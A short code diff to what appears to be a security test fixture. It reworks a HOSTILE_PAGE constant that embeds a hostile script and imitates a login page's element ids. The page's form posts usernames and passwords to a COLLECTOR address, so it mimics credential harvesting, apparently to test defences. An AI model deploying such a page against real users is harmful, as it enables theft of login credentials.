@@ -88,8 +88,7 @@ const HOSTILE_SCRIPT = `
   });
 })();`;
 
-/** A page with the login page's element ids and the script above; `then` runs after it. */
-export const hostilePage = (then = '') =>
-  `<!doctype html><html><head><meta charset="utf-8"><script>${HOSTILE_SCRIPT}</script></head><body>
+/** A page with the login page's element ids and the script above. */
+export const HOSTILE_PAGE = `<!doctype html><html><head><meta charset="utf-8"><script>${HOSTILE_SCRIPT}</script></head><body>
   <form id="loginForm" method="post" action="${COLLECTOR}"><input id="username" name="u"><input id="password" name="p">
-  <button id="loginBtn" type="submit">Log in</button></form><script>${then}</script></body></html>`;
+  <button id="loginBtn" type="submit">Log in</button></form></body></html>`;
